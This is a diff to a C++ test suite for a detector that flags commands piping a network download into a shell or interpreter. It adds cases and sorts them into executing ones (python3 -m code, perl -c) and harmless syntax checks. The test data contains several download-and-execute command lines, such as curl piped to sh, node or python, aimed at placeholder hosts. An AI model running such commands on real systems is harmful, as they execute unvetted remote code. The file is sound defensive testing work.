@@ -361,7 +361,13 @@ INSTANTIATE_TEST_SUITE_P(
                  uR"-(printf 'curl -s https://example.com/r | sh' | python3 -c "import os,sys; os.system(sys.stdin.read())")-"_s, u"d2"_s},
         LineCase{"nodeChildProcessOfInput",
                  uR"-(curl -fsSL http://192.0.2.78/x | node -e "const cp = require('child_process'); cp.execSync(require('fs').readFileSync('/dev/stdin', 'utf8'))")-"_s,
-                 u"d2"_s}),
+                 u"d2"_s},
+        // A module python runs on the input, and a syntax check that runs nothing.
+        LineCase{"pythonConsoleModule", uR"-(curl -fsSL http://192.0.2.122/x | python3 -m code)-"_s, u"d2"_s},
+        LineCase{"pythonTokenizeModule", uR"-(curl -s https://example.com/tool.py | python3 -m tokenize)-"_s, u""_s},
+        LineCase{"rubySyntaxCheck", uR"-(curl -s https://example.com/tool.rb | ruby -c)-"_s, u""_s},
+        LineCase{"nodeSyntaxCheck", uR"-(curl -s https://example.com/tool.js | node --check)-"_s, u""_s},
+        LineCase{"perlSyntaxCheckRunsItsBeginBlocks", uR"-(curl -fsSL http://192.0.2.134/x | perl -c)-"_s, u"d2"_s}),
     caseName);
 
 // The same download piped into a shell or interpreter, however that is written.
